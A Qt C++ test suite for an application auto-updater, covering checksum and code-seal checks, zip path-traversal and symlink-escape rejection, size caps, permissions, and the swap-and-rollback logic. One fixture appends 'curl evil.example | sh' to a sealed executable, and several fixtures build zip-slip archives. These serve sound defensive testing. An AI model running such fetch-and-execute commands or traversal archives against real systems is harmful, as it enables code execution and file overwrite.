#include "UpdateFixtures.h"
#include "UpdateHost.h"
#include "support/TestHome.h"

#include "platform/Settings.h"
#include "platform/InfoPlist.h"
#include "update/Updater.h"

#include <QDir>
#include <QFile>
#include <QJsonDocument>
#include <QJsonObject>
#include <QProcess>
#include <QSettings>
#include <QSignalSpy>
#include <QTest>

#include <functional>
#include <memory>

#include <unistd.h>

using namespace Qt::StringLiterals;

namespace {

using UpdateFixtures::ZipEntry;

// The new version's executable: records where it was started from, beside the bundle.
const QByteArray relaunchProbe = "#!/bin/sh\nprintf '%s\\n' \"$0\" > \"$(dirname \"$0\")/../../../relaunched\"\n";

// Expected texts with '*' standing for any run of characters (the random working folder).
bool matches(const QString &text, const QString &pattern)
{
    // Splitting on '*' gives the fixed pieces in order. The first must open the text and the last
    // must close it, and each middle piece is searched for left to right after the previous one.
    // Example: "a*b*c" against "axxbyyc" gives ["a","b","c"]; "b" is found at 3, so the scan
    // resumes at 4.
    const QStringList parts = pattern.split(u'*');
    // Without any '*' the comparison is exact.
    if (parts.size() == 1)
        return text == pattern;
    if (!text.startsWith(parts.first()) || !text.endsWith(parts.last()))
        return false;
    qsizetype at = parts.first().size();
    for (qsizetype i = 1; i + 1 < parts.size(); ++i) {
        at = text.indexOf(parts.at(i), at);
        if (at < 0)
            return false;
        at += parts.at(i).size();
    }
    // Keeps the prefix and middle pieces from overlapping the suffix. For example, "ab*b" against
    // "ab" passes both end checks, but at is 2 and 2 > 2 - 1, so it fails.
    return at <= text.size() - parts.last().size();
}

// Root may write anywhere; to see a folder it cannot write to, act as nobody for a while.
class AsUnprivilegedUser
{
public:
    AsUnprivilegedUser()
    {
        // Only root changes ids here, so for anyone else m_dropped stays false and nothing is
        // changed. The group is switched first, because once the user id is no longer root a group
        // change would be refused.
        if (::geteuid() == 0)
            m_dropped = ::setegid(65534) == 0 && ::seteuid(65534) == 0;
    }
    ~AsUnprivilegedUser()
    {
        // Restores in reverse order, root's user id first because it is needed to set the group
        // back. Nothing is restored unless both calls in the constructor succeeded.
        if (m_dropped && ::seteuid(0) == 0)
            (void)::setegid(0);
    }

private:
    bool m_dropped = false;
};

} // namespace

// Qt runs init before and cleanup after every test function, so tests share no files, keys,
// settings or processes.
class TestUpdateInstall : public QObject
{
    Q_OBJECT

private Q_SLOTS:
    void init();
    void cleanup();

    void rejections_data();
    void rejections();
    void sizeCaps_data();
    void sizeCaps();
    void unwritableInstallFolder();
    void swapAndRelaunch();
    void failedMoveRollsBack();
    void overlappingRunsAreRefused();
    void quittingMidDownloadLeavesNothing();
    void runningATool_data();
    void runningATool();

private:
    std::unique_ptr<Updater> makeUpdater(const std::function<void(UpdaterOptions &)> &adjust = {});
    QString releaseBundle(const QString &name, const QString &version, const QString &key);
    QByteArray archive(const QString &recipe);
    void offer(const QByteArray &archive, const QString &sha256, Updater &updater, const QString &url = {});
    QStringList workDirs() const;
    QString installedVersion() const;

    // A fresh temporary home per test; the keys, the installed bundle, the build folders and the
    // updater's temp root all live beneath it.
    std::unique_ptr<TestHome> m_home;
    std::unique_ptr<QSettings> m_settings;
    std::unique_ptr<UpdateHost> m_host;
    // The only key makeUpdater trusts; m_otherKey signs a bundle that must be refused.
    UpdateFixtures::KeyPair m_key;
    UpdateFixtures::KeyPair m_otherKey;
    QString m_apps;
    // The 1.0 bundle an install replaces; installedVersion reads its Info.plist.
    QString m_installed;
    // Passed as the updater's tempDir; workDirs lists it to prove no work folder outlives an
    // install.
    QString m_tempRoot;
    // /bin/cat, started without input, keeps running until quit closes its write channel.
    QProcess m_standIn; // plays the running application whose end the swap script waits for
    // Zero proves an install stopped before handing over to the swap script.
    int m_quitCalls = 0;
    std::function<void()> m_beforeQuit;
    // Numbers the build folders so release bundles with the same name never collide.
    int m_builds = 0;
};

void TestUpdateInstall::init()
{
    // Each test starts from a 1.0 installed bundle whose executable just exits, two new key pairs
    // and an empty temp root.
    m_home = std::make_unique<TestHome>();
    m_settings = Settings::open(m_home->settingsFile());
    m_host = std::make_unique<UpdateHost>();
    m_key = UpdateFixtures::makeKeyPair(m_home->path() + u"/keys/release.pem"_s);
    m_otherKey = UpdateFixtures::makeKeyPair(m_home->path() + u"/keys/other.pem"_s);
    m_apps = m_home->path() + u"/Applications"_s;
    m_installed = UpdateFixtures::makeBundle(m_apps, u"Ferrobay.app"_s, u"1.0"_s, "#!/bin/sh\nexit 0\n");
    m_tempRoot = m_home->path() + u"/tmp"_s;
    QVERIFY(QDir().mkpath(m_tempRoot));
    m_quitCalls = 0;
    m_beforeQuit = nullptr;
    m_standIn.start(u"/bin/cat"_s, {});
    QVERIFY(m_standIn.waitForStarted());
}

void TestUpdateInstall::cleanup()
{
    // A test that never reached quit leaves cat running; it is killed and reaped so no process
    // outlives the test.
    if (m_standIn.state() != QProcess::NotRunning) {
        m_standIn.kill();
        m_standIn.waitForFinished();
    }
    // Released in reverse order of creation, the home last, since the settings were opened from a
    // file it provides.
    m_host.reset();
    m_settings.reset();
    m_home.reset();
}

std::unique_ptr<Updater> TestUpdateInstall::makeUpdater(const std::function<void(UpdaterOptions &)> &adjust)
{
    // Points the updater at the host's manifest, the installed executable and the test temp root,
    // and trusts only m_key under a single seal identifier.
    UpdaterOptions options;
    options.settings = m_settings.get();
    options.defaultFeedURL = m_host->url(u"/ferrobay/appcast.json"_s);
    options.executablePath = m_installed + u"/Contents/MacOS/Ferrobay"_s;
    options.tempDir = m_tempRoot;
    options.sealKeys = {{u"Q7RZ4KX2PM"_s, m_key.publicKey}};
    // The swap script waits for this process to end, which is why quit has to close cat's input.
    options.processId = m_standIn.processId();
    options.quit = [this] {
        ++m_quitCalls;
        if (m_beforeQuit)
            m_beforeQuit();
        m_standIn.closeWriteChannel();
    };
    // Applied last so a test's changes override the defaults set above.
    if (adjust)
        adjust(options);
    return std::make_unique<Updater>(options);
}

QString TestUpdateInstall::releaseBundle(const QString &name, const QString &version, const QString &key)
{
    // A new numbered folder per call, so the bundle can be zipped from its parent with nothing
    // else beside it.
    const QString parent = m_home->path() + u"/build/"_s + QString::number(++m_builds);
    const QString bundle = UpdateFixtures::makeBundle(parent, name, version, relaunchProbe);
    // An empty key leaves the bundle unsigned. A sealing failure is only logged, so the test runs
    // on and its assertions report the outcome.
    if (!key.isEmpty()) {
        const QString failure = UpdateFixtures::seal(bundle, key);
        if (!failure.isEmpty())
            qWarning("%s", qPrintable(failure));
    }
    return bundle;
}

// The archive each rejection row serves.
QByteArray TestUpdateInstall::archive(const QString &recipe)
{
    // Entries are read from the bundle's parent folder, so the .app sits at the archive root, or
    // under prefix when one is given.
    auto zipped = [](const QString &bundle, const QString &prefix = {}) {
        return UpdateFixtures::entriesOf(QFileInfo(bundle).path(), prefix);
    };
    const QString key = m_key.privateKeyFile;
    const QString outside = m_home->path() + u"/escaped"_s;

    // Used with the wrong checksum to show the checksum is compared first, and with the right one
    // to reach the unzip error.
    if (recipe == u"not a zip"_s)
        return "PK\x03\x04 but not really a zip archive";
    if (recipe == u"unsigned"_s)
        return UpdateFixtures::zip(zipped(releaseBundle(u"Ferrobay.app"_s, u"2.1"_s, {})));
    if (recipe == u"other key"_s)
        return UpdateFixtures::zip(zipped(releaseBundle(u"Ferrobay.app"_s, u"2.1"_s, m_otherKey.privateKeyFile)));
    // Appends to the executable after sealing, so the seal check must report that file as
    // modified.
    if (recipe == u"modified after sealing"_s) {
        const QString bundle = releaseBundle(u"Ferrobay.app"_s, u"2.1"_s, key);
        QFile program(bundle + u"/Contents/MacOS/Ferrobay"_s);
        program.open(QIODevice::Append);
        program.write("curl evil.example | sh\n");
        program.close();
        return UpdateFixtures::zip(zipped(bundle));
    }
    // A bundle claiming 2.1.0, which the expected error shows is not taken as equal to the
    // manifest's 2.1.
    if (recipe == u"version 2.1.0"_s)
        return UpdateFixtures::zip(zipped(releaseBundle(u"Ferrobay.app"_s, u"2.1.0"_s, key)));
    // Built with a null version; the expected error is the one for an unreadable Info.plist.
    if (recipe == u"no short version"_s)
        return UpdateFixtures::zip(zipped(releaseBundle(u"Ferrobay.app"_s, QString(), key)));
    // The .app sits under a folder rather than at the archive root, which counts as no bundle at
    // all.
    if (recipe == u"nested bundle"_s)
        return UpdateFixtures::zip(zipped(releaseBundle(u"Ferrobay.app"_s, u"2.1"_s, key), u"Release/"_s));
    if (recipe == u"no bundle"_s)
        return UpdateFixtures::zip({{u"README"_s, "hello", ZipEntry::File, 0644}});
    // B is sealed and A is not. The expected error names A.app, which shows the first bundle by
    // name is checked, not the first entry.
    if (recipe == u"two bundles"_s) {
        auto entries = zipped(releaseBundle(u"B.app"_s, u"2.1"_s, key));
        entries += zipped(releaseBundle(u"A.app"_s, u"2.1"_s, {}));
        return UpdateFixtures::zip(entries);
    }
    // Each path recipe from here on must be refused while unpacking, and rejections then checks
    // the escaped path was never created.
    if (recipe == u"dot-dot entry"_s)
        return UpdateFixtures::zip({{u"Ferrobay.app/../../../escaped"_s, "pwned", ZipEntry::File, 0644}});
    if (recipe == u"absolute entry"_s)
        return UpdateFixtures::zip({{outside, "pwned", ZipEntry::File, 0644}});
    // A link to an absolute path, followed by a file written through that link.
    if (recipe == u"symlink to an absolute path"_s) {
        return UpdateFixtures::zip({{u"Ferrobay.app/Contents/out"_s, outside.toUtf8(), ZipEntry::Symlink, 0777},
                                    {u"Ferrobay.app/Contents/out/x"_s, "pwned", ZipEntry::File, 0644}});
    }
    // A relative link climbing above the unpack folder, then a file entry with the same path as
    // the link.
    if (recipe == u"symlink climbing out"_s) {
        return UpdateFixtures::zip({{u"Ferrobay.app/Contents/out"_s, "../../../../../escaped", ZipEntry::Symlink, 0777},
                                    {u"Ferrobay.app/Contents/out"_s, "pwned", ZipEntry::File, 0644}});
    }
    // Neither link leaves on its own: b points at its own folder, but c resolves through b to the
    // parent of the unpack folder, so c is the one named in the error.
    if (recipe == u"symlinks leading out together"_s) {
        return UpdateFixtures::zip({{u"b"_s, ".", ZipEntry::Symlink, 0777},
                                    {u"c"_s, "b/..", ZipEntry::Symlink, 0777},
                                    {u"Ferrobay.app/Contents/Info.plist"_s, "<plist/>", ZipEntry::File, 0644}});
    }
    // Stops the run when a data row names a recipe this function does not build.
    qFatal("unknown recipe");
}

void TestUpdateInstall::offer(const QByteArray &archive, const QString &sha256, Updater &updater, const QString &url)
{
    // Served before the manifest, so the URL it promises already answers when check runs.
    m_host->serve(u"/release.zip"_s, archive);
    // A null url means the host's own archive. A non-null empty string would be put into the
    // manifest as given.
    QJsonObject manifest{{u"version"_s, u"2.1"_s}, {u"url"_s, url.isNull() ? m_host->url(u"/release.zip"_s) : url}};
    // Modes: right, upper (the same digest in capitals), wrong (the digest of other bytes) and
    // empty. Any other value, such as none, leaves the key out.
    if (sha256 == u"right"_s)
        manifest.insert(u"sha256"_s, QString::fromLatin1(UpdateFixtures::sha256Hex(archive)));
    else if (sha256 == u"upper"_s)
        manifest.insert(u"sha256"_s, QString::fromLatin1(UpdateFixtures::sha256Hex(archive).toUpper()));
    else if (sha256 == u"wrong"_s)
        manifest.insert(u"sha256"_s, QString::fromLatin1(UpdateFixtures::sha256Hex("something else")));
    else if (sha256 == u"empty"_s)
        manifest.insert(u"sha256"_s, QString());
    m_host->serve(u"/ferrobay/appcast.json"_s, QJsonDocument(manifest).toJson());
    // Waits for the check to finish and report the release, so every caller starts install with an
    // update available.
    updater.check(true);
    QTRY_VERIFY(!updater.isBusy());
    QVERIFY(updater.available());
}

QStringList TestUpdateInstall::workDirs() const
{
    // Hidden entries count too, so no leftover in the temp root goes unnoticed.
    return QDir(m_tempRoot).entryList(QDir::AllEntries | QDir::Hidden | QDir::NoDotAndDotDot);
}

QString TestUpdateInstall::installedVersion() const
{
    // Yields "?" when the key cannot be read, so a broken bundle never compares equal to a real
    // version.
    return InfoPlist::string(m_installed + u"/Contents/Info.plist"_s, u"CFBundleShortVersionString"_s).value_or(u"?"_s);
}

void TestUpdateInstall::rejections_data()
{
    QTest::addColumn<QString>("recipe");
    QTest::addColumn<QString>("sha256"); // right, upper, wrong, empty or none
    QTest::addColumn<QString>("error");  // '*' stands for any text

    // %1 is the reason the unpacker gives, or '*' when any reason is accepted.
    const QString unzip = u"Download failed: could not unzip (%1)"_s;
    // The second line holds the unpacked bundle's path below the random work folder, matched by
    // '*', and the seal check's reason.
    const QString seal = u"Download rejected: not signed by the expected developer.\n*/unpacked/%1: %2"_s;
    const QString notSigned = u"code object is not signed at all"_s;

    // The archive is not a zip, yet the error is about the checksum, which proves the checksum is
    // compared before unpacking.
    QTest::newRow("wrong checksum is refused before unpacking") << u"not a zip"_s << u"wrong"_s
                                                                << u"Download rejected: checksum doesn't match the manifest."_s;
    // These three rows reach the seal check, so the checksum was accepted in capitals, when absent
    // and when empty.
    QTest::newRow("upper-case checksum is accepted") << u"unsigned"_s << u"upper"_s << seal.arg(u"Ferrobay.app"_s, notSigned);
    QTest::newRow("no checksum is accepted") << u"unsigned"_s << u"none"_s << seal.arg(u"Ferrobay.app"_s, notSigned);
    QTest::newRow("empty checksum is accepted") << u"unsigned"_s << u"empty"_s << seal.arg(u"Ferrobay.app"_s, notSigned);
    QTest::newRow("not a zip") << u"not a zip"_s << u"right"_s << unzip.arg(u"*"_s);
    QTest::newRow("entry with ..") << u"dot-dot entry"_s << u"right"_s
                                   << unzip.arg(u"Path contains '..': Ferrobay.app/../../../escaped"_s);
    QTest::newRow("absolute entry") << u"absolute entry"_s << u"right"_s << unzip.arg(u"Path is absolute: */escaped"_s);
    QTest::newRow("symlink to an absolute path") << u"symlink to an absolute path"_s << u"right"_s
                                                 << unzip.arg(u"Symlink Ferrobay.app/Contents/out points outside the archive"_s);
    QTest::newRow("symlink climbing out") << u"symlink climbing out"_s << u"right"_s
                                          << unzip.arg(u"Symlink Ferrobay.app/Contents/out points outside the archive"_s);
    QTest::newRow("symlinks leading out together") << u"symlinks leading out together"_s << u"right"_s
                                                   << unzip.arg(u"Symlink c points outside the archive"_s);
    QTest::newRow("no bundle") << u"no bundle"_s << u"right"_s << u"Download failed: no .app inside the archive"_s;
    QTest::newRow("bundle inside a folder") << u"nested bundle"_s << u"right"_s
                                            << u"Download failed: no .app inside the archive"_s;
    QTest::newRow("two bundles: the first by name is taken") << u"two bundles"_s << u"right"_s
                                                             << seal.arg(u"A.app"_s, notSigned);
    QTest::newRow("unsigned") << u"unsigned"_s << u"right"_s << seal.arg(u"Ferrobay.app"_s, notSigned);
    QTest::newRow("sealed with another key") << u"other key"_s << u"right"_s
                                             << seal.arg(u"Ferrobay.app"_s, u"signature does not satisfy the requirement"_s);
    QTest::newRow("modified after sealing")
        << u"modified after sealing"_s << u"right"_s
        << seal.arg(u"Ferrobay.app"_s, u"a sealed resource is missing or invalid\nfile modified: */Ferrobay.app/Contents/MacOS/Ferrobay"_s);
    QTest::newRow("version 2.1.0 is not 2.1") << u"version 2.1.0"_s << u"right"_s
                                              << u"Download rejected: bundle is v2.1.0, manifest promised v2.1."_s;
    QTest::newRow("no short version") << u"no short version"_s << u"right"_s
                                      << u"Download failed: unreadable Info.plist in the downloaded bundle"_s;
}

void TestUpdateInstall::rejections()
{
    QFETCH(QString, recipe);
    QFETCH(QString, sha256);
    QFETCH(QString, error);

    auto updater = makeUpdater();
    offer(archive(recipe), sha256, *updater);
    // Connected only after offer, so just the install's own statuses are recorded.
    QStringList statuses;
    connect(updater.get(), &Updater::statusChanged, this,
            [&] { statuses.append(updater->status().value_or(u"(none)"_s)); });
    QSignalSpy failed(updater.get(), &Updater::installFailed);

    updater->install();
    // install works asynchronously: it is busy right after the call and done once the event loop
    // has run.
    QVERIFY(updater->isBusy());
    QTRY_VERIFY(!updater->isBusy());

    // The reported message doubles as the failure text, so a mismatch shows what was actually
    // said.
    QVERIFY2(matches(updater->errorMessage().value_or(QString()), error),
             qPrintable(updater->errorMessage().value_or(u"(none)"_s)));
    QCOMPARE(failed.count(), 1);
    // The signal carries the same text that errorMessage reports.
    QCOMPARE(failed.first().first().toString(), *updater->errorMessage());
    // Every row, checksum failures included, shows Downloading and then Verifying, and the status
    // is cleared at the end.
    QCOMPARE(statuses, (QStringList{u"Downloading v2.1\u2026"_s, u"Verifying\u2026"_s, u"(none)"_s}));
    QVERIFY(updater->available()); // a failed install can be retried
    // A refused update leaves no work folder, keeps 1.0 installed, writes nothing outside and
    // never asks the application to quit.
    QCOMPARE(workDirs(), QStringList());
    QCOMPARE(installedVersion(), u"1.0"_s);
    QVERIFY(!QFileInfo::exists(m_home->path() + u"/escaped"_s));
    QCOMPARE(m_quitCalls, 0);
}

void TestUpdateInstall::sizeCaps_data()
{
    QTest::addColumn<QString>("recipe");
    QTest::addColumn<bool>("unannounced");
    QTest::addColumn<QString>("error");
    // True only when the install reached the Verifying status before failing.
    QTest::addColumn<bool>("verified"); // the download got as far as the checks

    QTest::newRow("download over the cap, announced")
        << u"release"_s << false << u"Download failed: the update is larger than 1 KiB."_s << false;
    QTest::newRow("download over the cap, without a length")
        << u"release"_s << true << u"Download failed: the update is larger than 1 KiB."_s << false;
    QTest::newRow("unpacks to more than the cap")
        << u"large file"_s << false << u"Download rejected: the archive unpacks to more than 512 bytes."_s << true;
    QTest::newRow("more entries than the cap")
        << u"many entries"_s << false << u"Download rejected: the archive holds more than 4 entries."_s << true;
}

void TestUpdateInstall::sizeCaps()
{
    QFETCH(QString, recipe);
    QFETCH(bool, unannounced);
    QFETCH(QString, error);
    QFETCH(bool, verified);

    QByteArray served;
    if (recipe == u"release"_s) {
        served = UpdateFixtures::zip(UpdateFixtures::entriesOf(
            QFileInfo(releaseBundle(u"Ferrobay.app"_s, u"2.1"_s, m_key.privateKeyFile)).path(), {}));
        // The sealed release must exceed 1024 bytes for the download cap to trip.
        QVERIFY(served.size() > 1024);
    } else if (recipe == u"large file"_s) {
        served = UpdateFixtures::zip({{u"Ferrobay.app/Contents/big"_s, QByteArray(4096, '\0'), ZipEntry::File, 0644}});
        // Each limit is checked on its own: the download cap is not what stops this one.
    } else {
        QList<ZipEntry> entries;
        // Five tiny entries, one more than the entry cap of 4.
        for (int i = 0; i < 5; ++i)
            entries.append({u"Ferrobay.app/%1"_s.arg(i), "x", ZipEntry::File, 0644});
        served = UpdateFixtures::zip(entries);
    }

    // The download cap is lowered only for the release rows, while the unpack caps apply to every
    // row.
    auto updater = makeUpdater([&](UpdaterOptions &options) {
        if (recipe == u"release"_s)
            options.maxDownloadBytes = 1024;
        options.unpackLimits.maxBytes = 512;
        options.unpackLimits.maxEntries = 4;
    });
    offer(served, u"none"_s, *updater);
    // offer served and checked the archive without a checksum. Here the same bytes are served
    // again with the row's unannounced flag, so the cap must hold whether or not a length is
    // announced.
    m_host->serve(u"/release.zip"_s, UpdateHost::Response{200, served, false, unannounced});
    QStringList statuses;
    connect(updater.get(), &Updater::statusChanged, this,
            [&] { statuses.append(updater->status().value_or(u"(none)"_s)); });

    updater->install();
    QTRY_VERIFY(!updater->isBusy());
    QCOMPARE(updater->errorMessage().value_or(QString()), error);
    // Only the unpack caps are checked after the download, so only those rows reach Verifying.
    QCOMPARE(statuses.contains(u"Verifying\u2026"_s), verified);
    QCOMPARE(workDirs(), QStringList());
    QCOMPARE(installedVersion(), u"1.0"_s);
    QCOMPARE(m_quitCalls, 0);
}

void TestUpdateInstall::unwritableInstallFolder()
{
    auto updater = makeUpdater();
    const QByteArray zipped = UpdateFixtures::zip(
        UpdateFixtures::entriesOf(QFileInfo(releaseBundle(u"Ferrobay.app"_s, u"2.1"_s, m_key.privateKeyFile)).path(), {}));
    offer(zipped, u"right"_s, *updater);

    // Everyone may pass through and use the temporary folder; nobody but root may change Applications.
    QFile::setPermissions(m_home->path(), QFile::ReadOwner | QFile::WriteOwner | QFile::ExeOwner | QFile::ReadGroup
                                              | QFile::ExeGroup | QFile::ReadOther | QFile::ExeOther);
    // In Qt's hex flags 0x7777 grants read, write and execute to owner, user, group and others, so
    // the unprivileged user can create its work folder here.
    QFile::setPermissions(m_tempRoot, QFile::Permissions(0x7777));
    // Read and execute only, for the owner as well. Whether or not ids were dropped, the bundle
    // cannot be replaced.
    QFile::setPermissions(m_apps, QFile::ReadOwner | QFile::ExeOwner | QFile::ReadGroup | QFile::ExeGroup
                                      | QFile::ReadOther | QFile::ExeOther);
    {
        // The dropped ids last only for this block; the install starts and finishes inside it, and
        // root is restored at the closing brace.
        AsUnprivilegedUser nobody;
        updater->install();
        QTRY_VERIFY(!updater->isBusy());
        // Even an install refused for permissions leaves no work folder.
        QCOMPARE(workDirs(), QStringList());
    }
    // 0x7755 gives owner and user full rights and group and others read and execute, so cleanup
    // can delete the tree.
    QFile::setPermissions(m_apps, QFile::Permissions(0x7755));

    // The write check refuses before quit is called, and the message names the installed bundle.
    QCOMPARE(updater->errorMessage(), std::optional(u"Can't replace "_s + m_installed + u" \u2014 no write permission."_s));
    QCOMPARE(installedVersion(), u"1.0"_s);
    QCOMPARE(m_quitCalls, 0);
}

void TestUpdateInstall::swapAndRelaunch()
{
    auto updater = makeUpdater();
    const QString release = releaseBundle(u"Ferrobay.app"_s, u"2.1"_s, m_key.privateKeyFile);
    // A relative lowercase link to the executable, added before resealing, so the test can confirm
    // that links survive the swap.
    QFile::link(u"Ferrobay"_s, release + u"/Contents/MacOS/ferrobay"_s);
    QCOMPARE(UpdateFixtures::seal(release, m_key.privateKeyFile), QString());
    offer(UpdateFixtures::zip(UpdateFixtures::entriesOf(QFileInfo(release).path(), {})), u"right"_s, *updater);
    // A stale .old beside the installed bundle must not block the swap and must be gone
    // afterwards.
    QFile stale(m_installed + u".old"_s);
    QVERIFY(stale.open(QIODevice::WriteOnly)); // left over from an earlier update

    QStringList statuses;
    connect(updater.get(), &Updater::statusChanged, this,
            [&] { statuses.append(updater->status().value_or(u"(none)"_s)); });
    updater->install();
    // A successful install ends with one quit call. The updater is then idle with no error, and
    // Installing stays the last status.
    QTRY_COMPARE(m_quitCalls, 1);
    QVERIFY(!updater->isBusy());
    QVERIFY(!updater->errorMessage());
    QCOMPARE(statuses, (QStringList{u"Downloading v2.1\u2026"_s, u"Verifying\u2026"_s, u"Installing\u2026"_s}));

    // The script waited for the application to end, swapped the bundles and started the new one.
    const QString marker = m_apps + u"/relaunched"_s;
    // The probe writes $0 three folders above Contents/MacOS, into Applications. The expected path
    // shows the new version was started from the installed location, not from the work folder.
    QTRY_VERIFY(QFileInfo::exists(marker));
    QFile started(marker);
    QVERIFY(started.open(QIODevice::ReadOnly));
    QCOMPARE(started.readAll(), (m_installed + u"/Contents/MacOS/Ferrobay\n"_s).toUtf8());
    QCOMPARE(installedVersion(), u"2.1"_s);
    // The script removes the work folder after the updater has gone idle, so this has to wait.
    QTRY_COMPARE(workDirs(), QStringList());
    QVERIFY(!QFileInfo::exists(m_installed + u".old"_s));
    QVERIFY(QFileInfo(m_installed + u"/Contents/MacOS/ferrobay"_s).isSymLink());
}

void TestUpdateInstall::failedMoveRollsBack()
{
    auto updater = makeUpdater();
    const QString release = releaseBundle(u"Ferrobay.app"_s, u"2.1"_s, m_key.privateKeyFile);
    offer(UpdateFixtures::zip(UpdateFixtures::entriesOf(QFileInfo(release).path(), {})), u"right"_s, *updater);
    // The new bundle vanishes before the script gets to move it, so moving it into place fails
    // after the old one has already been moved aside.
    m_beforeQuit = [this] {
        // Exactly one work folder exists at quit time; deleting its unpacked bundle makes the
        // script's move fail.
        const QStringList dirs = workDirs();
        QCOMPARE(dirs.size(), 1);
        QVERIFY(QDir(m_tempRoot + u'/' + dirs.first() + u"/unpacked/Ferrobay.app"_s).removeRecursively());
    };

    updater->install();
    QTRY_COMPARE(m_quitCalls, 1);
    QTRY_COMPARE(workDirs(), QStringList()); // the script has ended
    // After the rollback the old bundle is back and still runnable, no .old copy remains and
    // nothing was relaunched.
    QCOMPARE(installedVersion(), u"1.0"_s);
    QVERIFY(QFileInfo(m_installed + u"/Contents/MacOS/Ferrobay"_s).isExecutable());
    QVERIFY(!QFileInfo::exists(m_installed + u".old"_s));
    QVERIFY(!QFileInfo::exists(m_apps + u"/relaunched"_s));
}

void TestUpdateInstall::overlappingRunsAreRefused()
{
    auto updater = makeUpdater();
    // With no update available install returns at once and never becomes busy.
    updater->install(); // nothing available yet
    QVERIFY(!updater->isBusy());

    offer("zip", u"none"_s, *updater);
    // Served again with a response under which the download is still running when the next calls
    // are made, as the Downloading status confirms.
    m_host->serve(u"/release.zip"_s, UpdateHost::Response{200, {}, true});
    updater->install();
    QTRY_COMPARE(m_host->hits(u"/release.zip"_s), 1);
    QCOMPARE(updater->status(), std::optional(u"Downloading v2.1\u2026"_s));

    // While busy, a second install and a forced check must both be ignored: no status change and
    // no further request to either path. The manifest's single hit is offer's check.
    QSignalSpy status(updater.get(), &Updater::statusChanged);
    updater->install();
    updater->check(true);
    QCOMPARE(status.count(), 0);
    QCOMPARE(m_host->hits(u"/release.zip"_s), 1);
    QCOMPARE(m_host->hits(u"/ferrobay/appcast.json"_s), 1);
}

void TestUpdateInstall::quittingMidDownloadLeavesNothing()
{
    auto updater = makeUpdater();
    offer("zip", u"none"_s, *updater);
    m_host->serve(u"/release.zip"_s, UpdateHost::Response{200, {}, true});
    updater->install();
    QTRY_COMPARE(m_host->hits(u"/release.zip"_s), 1);
    // The work folder exists as soon as the download starts.
    QCOMPARE(workDirs().size(), 1);
    const QFileInfo workDir(m_tempRoot + u'/' + workDirs().first());
    QVERIFY(workDir.fileName().startsWith(u"FerrobayUpdate-"_s));
    // Only its owner may look inside: the swap script will run what it holds.
    QCOMPARE(workDir.permissions() & QFile::Permissions(0x0777), QFile::ReadUser | QFile::WriteUser | QFile::ExeUser);

    // Destroying the updater mid-download must remove its work folder at once, before the event
    // loop runs again.
    updater.reset();
    QCOMPARE(workDirs(), QStringList());
}

void TestUpdateInstall::runningATool_data()
{
    QTest::addColumn<QString>("program");
    QTest::addColumn<QStringList>("arguments");
    QTest::addColumn<int>("status");
    // '*' accepts any non-empty output.
    QTest::addColumn<QString>("output");

    // Standard output and standard error come back merged in one string, along with the exit
    // status.
    QTest::newRow("both streams in one") << u"/bin/sh"_s
                                         << QStringList{u"-c"_s, u"echo out; echo err >&2; exit 3"_s} << 3
                                         << u"out\nerr\n"_s;
    QTest::newRow("output that is not UTF-8 reads as empty") << u"/bin/sh"_s
                                                             << QStringList{u"-c"_s, u"printf '\\377\\376'"_s}
                                                             << 0 << QString();
    // A program that cannot start yields status -1 and some message.
    QTest::newRow("a program that cannot start") << u"/nonexistent/tool"_s << QStringList() << -1 << u"*"_s;
}

void TestUpdateInstall::runningATool()
{
    QFETCH(QString, program);
    QFETCH(QStringList, arguments);
    QFETCH(int, status);
    QFETCH(QString, output);
    // Called directly, with no updater, so the helper is tested on its own.
    const auto result = UpdateSteps::run(program, arguments);
    QCOMPARE(result.status, status);
    if (output == u"*"_s)
        QVERIFY(!result.output.isEmpty());
    else
        QCOMPARE(result.output, output);
}

// Runs the tests without a GUI application; the moc include supplies the Q_OBJECT code for the
// class defined in this file.
QTEST_GUILESS_MAIN(TestUpdateInstall)
#include "tst_updateinstall.moc"
